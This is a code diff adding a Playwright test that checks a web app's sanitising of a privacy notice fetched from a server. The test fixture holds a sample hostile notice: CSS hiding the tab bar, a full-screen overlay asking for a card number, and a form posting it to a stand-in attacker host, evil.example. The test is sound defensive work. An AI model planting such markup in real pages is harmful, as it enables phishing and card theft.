@@ -93,6 +93,48 @@ test('the privacy notice from the registration shows without its script and retu
   expect(dialogs).toBe(0)
 })
 
+// A notice that tries to take over the app: a style that hides the tab bar and lays a banner
+// over everything, and a form that posts a card number elsewhere.
+const HOSTILE_NOTICE = [
+  '<p>We keep your data safe.</p>',
+  '<style>.tab-bar{display:none}</style>',
+  '<div style="position:fixed;inset:0;z-index:9999;background:#fff">Enter your card number</div>',
+  '<form action="https://evil.example/steal" method="post">',
+  '<label>Card number <input name="card"></label><button>Send</button></form>',
+  '<p>Read <a href="https://sorvana.example/privacy">the policy</a>.</p>',
+].join('')
+
+test('a privacy notice holding a style and a form shows only its text and links; the tab bar stays', async ({
+  page,
+}) => {
+  await page.route('**/franchises/10/privacynotice*', (route) =>
+    route.fulfill({ json: { Value: HOSTILE_NOTICE } }),
+  )
+  await openFromMenu(page, 'Privacy and Terms')
+  const privacy = accountWindow(page, 'Privacy and Terms')
+  const notice = privacy.locator('.terms-window__markup')
+  await expect(notice).toContainText('We keep your data safe.')
+  await expect(notice.getByRole('link', { name: 'the policy' })).toHaveAttribute(
+    'href',
+    'https://sorvana.example/privacy',
+  )
+  for (const taken of ['style', 'form', 'input', 'button', '[style]'])
+    await expect(notice.locator(taken)).toHaveCount(0)
+  expect(
+    await page
+      .locator('style')
+      .evaluateAll((styles) =>
+        styles.some((style) => style.textContent.includes('.tab-bar{display:none}')),
+      ),
+  ).toBe(false)
+  expect(await wcag22AaViolations(page)).toEqual([])
+
+  await privacy.getByRole('button', { name: 'Accept' }).click()
+  await expect(privacy).toBeHidden()
+  await expect(page.locator('.tab-bar')).toBeVisible()
+  await expect(page.getByText('Enter your card number')).toHaveCount(0)
+})
+
 test('password reset: an unknown e-mail is refused', async ({ page }) => {
   await openFromMenu(page, 'Login')
   await page.getByRole('button', { name: 'Forgot Password?' }).click()
